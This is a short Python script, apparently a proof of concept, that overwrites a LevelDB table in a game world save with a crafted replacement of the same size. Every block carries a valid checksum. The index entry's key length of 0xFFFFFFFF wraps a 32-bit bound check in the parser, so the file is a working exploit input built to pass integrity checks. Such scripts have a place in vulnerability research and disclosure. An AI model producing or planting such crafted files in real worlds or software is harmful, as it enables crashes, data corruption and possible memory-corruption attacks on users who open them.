#!/usr/bin/python3
"""Writes a crafted LevelDB table over a table of a world, at the same size so
that the manifest still describes it: its index block holds one entry whose
key length is 0xFFFFFFFF and whose value length is 95, a sum that wraps a
32-bit bound check. Every block carries a valid checksum.

Usage: crafted_table.py TABLE_FILE"""
import os
import struct
import sys

TABLE_MAGIC = 0xDB4775248B80FB57
FOOTER_HANDLES_BYTES = 40
STORED_BLOCK = b"\x00"


def crc32c(data):
    crc = 0xFFFFFFFF
    for byte in data:
        crc ^= byte
        for _ in range(8):
            crc = (crc >> 1) ^ (0x82F63B78 if crc & 1 else 0)
    return crc ^ 0xFFFFFFFF


def masked(crc):
    return (((crc >> 15) | (crc << 17)) + 0xA282EAD8) & 0xFFFFFFFF


def varint(value):
    out = bytearray()
    while value >= 0x80:
        out.append((value & 0x7F) | 0x80)
        value >>= 7
    out.append(value)
    return bytes(out)


def block(entries, restarts):
    return entries + b"".join(struct.pack("<I", r) for r in restarts) + struct.pack("<I", len(restarts))


def with_trailer(contents):
    return contents + STORED_BLOCK + struct.pack("<I", masked(crc32c(contents + STORED_BLOCK)))


def crafted_table(size):
    # A chunk version record of chunk (0, 0) as an internal key: the user key,
    # then sequence 1 and type "value".
    internal_key = b"\x00" * 8 + b"," + struct.pack("<Q", (1 << 8) | 1)
    data = block(varint(0) + varint(len(internal_key)) + varint(1) + internal_key + b"(", [0])
    metaindex = block(b"", [0])
    index = block(varint(0) + varint(0xFFFFFFFF) + varint(95) + b"\x00" * 95, [0])
    blocks = b""
    handles = []
    for contents in (data, metaindex, index):
        handles.append((len(blocks), len(contents)))
        blocks += with_trailer(contents)
    padding = size - len(blocks) - FOOTER_HANDLES_BYTES - 8
    if padding < 0:
        sys.exit("the table to replace is too small")
    footer = b"".join(varint(offset + padding) + varint(length) for offset, length in handles[1:])
    footer = footer.ljust(FOOTER_HANDLES_BYTES, b"\x00") + struct.pack("<Q", TABLE_MAGIC)
    return b"\x00" * padding + blocks + footer


if __name__ == "__main__":
    path = sys.argv[1]
    table = crafted_table(os.path.getsize(path))
    with open(path, "wb") as out:
        out.write(table)
